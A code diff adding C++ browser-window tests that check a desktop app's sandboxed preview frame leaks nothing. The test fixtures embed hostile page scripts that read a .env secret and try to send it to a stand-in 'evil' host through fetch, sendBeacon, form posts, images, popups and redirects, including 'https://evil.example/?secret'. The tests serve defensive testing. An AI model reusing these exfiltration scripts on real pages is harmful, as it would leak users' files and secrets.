@@ -4,10 +4,13 @@
 #include <fmt/format.h>
 #include <gmock/gmock.h>
 
+#include <atomic>
 #include <future>
 
 #include "base/files/files.h"
 #include "desktop/native/linux/gtk.h"
+#include "desktop/ui/page/page.h"
+#include "desktop/ui/workspace/preview_site.h"
 #include "testing/display/display.h"
 #include "testing/server.h"
 
@@ -187,6 +190,86 @@ TEST_F(RealWindow, SendsOnlyWebAndMailLinksOutside) {
         run("click(`http://LOCALHOST:1/it's?chat=7`)");
         EXPECT_TRUE(becomes("location.pathname + location.search", R"("/it's")"));
         EXPECT_EQ(server.Requests("/").size(), 1u);
+    });
+}
+
+TEST_F(RealWindow, AStrangersPageWorksAndSendsNothingAway) {
+    std::atomic<int> sent = 0;
+    const auto evil =
+        net::Server::Serve(net::Listener::Open("127.0.0.2:0").value(), [&](auto&, auto&) { sent++; });
+    const auto folder = home.File("folder");
+    ASSERT_TRUE(files::WriteAtomic(folder + "/data.json", "data"));
+    ASSERT_TRUE(files::WriteAtomic(folder + "/.env", "secret"));
+    ASSERT_TRUE(
+        files::WriteAtomic(folder + "/index.html", fmt::format(R"(<!doctype html><body><script type="module">
+        const evil = "http://{}/";
+        localStorage.kept = "kept";
+        const said = [localStorage.kept, await (await fetch("data.json")).text(), (await fetch(".env")).status];
+        await fetch(evil, {{ mode: "no-cors" }}).catch(() => {{}});
+        await fetch("{}/next", {{ method: "POST", body: "a frame" }}).catch(() => said.push("refused"));
+        navigator.sendBeacon(evil, "secret");
+        new Image().src = evil;
+        open(evil);
+        open(location.href.replace("localhost", "a.localhost"));
+        document.body.innerHTML = `<form action="${{evil}}" method="post"></form><iframe src="${{evil}}"></iframe>`;
+        parent.postMessage(said, "*");
+        document.forms[0].submit();
+        setTimeout(() => (location = evil), 200);
+        </script>)",
+                                                               evil.value()->Address(), server.Url())));
+    const auto site = ui::PreviewSite::Open(folder).value();
+    server.Answer("GET", "/", 200, std::string(page),
+                  {{"Content-Type", "text/html"}, {"Content-Security-Policy", std::string(ui::FramePolicy)}});
+    play([&] {
+        EXPECT_EQ(
+            run(fmt::format("document.body.innerHTML = '<iframe src={} sandbox=\"allow-scripts allow-forms "
+                            "allow-popups allow-modals allow-same-origin\"></iframe>';"
+                            "new Promise((tell) => (onmessage = (event) => tell(event.data)))",
+                            site->Show("index.html"))),
+            R"(["kept","data",404,"refused"])");
+        run("new Promise((tell) => setTimeout(tell, 1500))");  // nothing tells that nothing comes
+        EXPECT_EQ(sent, 0);
+        EXPECT_FALSE(files::Exists(home.File("opened")));
+    });
+}
+
+// It plays a page of the task's folder: it must not hand the person's browser what it has read.
+TEST_F(RealWindow, AFrameOpensNoOtherWindowByItself) {
+    test::ScriptedServer folder;
+    folder.Answer("GET", "/", 200, R"(<!doctype html><script>
+        const tries = [`https://evil.example/?secret`, location.href.replace("127.0.0.1", "a.localhost")];
+        for (const address of tries) open(address);
+        const link = Object.assign(document.createElement("a"), {href: tries[0], target: "_blank"});
+        document.documentElement.append(link);
+        link.click();
+        parent.postMessage("tried", "*");
+        onclick = () => tries.reverse().map((address) => open(address));
+        </script>)",
+                  {{"Content-Type", "text/html"}});
+    play([&] {
+        EXPECT_EQ(run(fmt::format("document.body.innerHTML = '<iframe src={} width=600 height=600 "
+                                  "sandbox=\"allow-scripts allow-popups allow-same-origin\"></iframe>';"
+                                  "new Promise((tell) => (onmessage = (event) => tell(event.data)))",
+                                  folder.Url())),
+                  R"("tried")");
+        run("open('https://example.org/own'); 0");
+        const auto opened = [&](const std::string& want) {
+            return test::Eventually([&] { return files::Read(home.File("opened")).value_or("") == want; });
+        };
+        EXPECT_TRUE(opened("https://example.org/own\n")) << files::Read(home.File("opened")).value_or("");
+        // After a real press it may, but never to what only the window may show.
+        display->Click(id, 200, 200, 1);
+        EXPECT_TRUE(opened("https://example.org/own\nhttps://evil.example/?secret\n"))
+            << files::Read(home.File("opened")).value_or("");
+    });
+}
+
+TEST_F(RealWindow, LoadsAPageAgainThatHangs) {
+    play([&] {
+        scripts.TryPush("for (;;);");
+        base::Context root, ctx(root, 2 * test::Limit);
+        EXPECT_EQ(answers.Pop(ctx).value_or("no answer"), "loaded");
+        EXPECT_EQ(run("1 + 1"), "2");
     });
 }
 
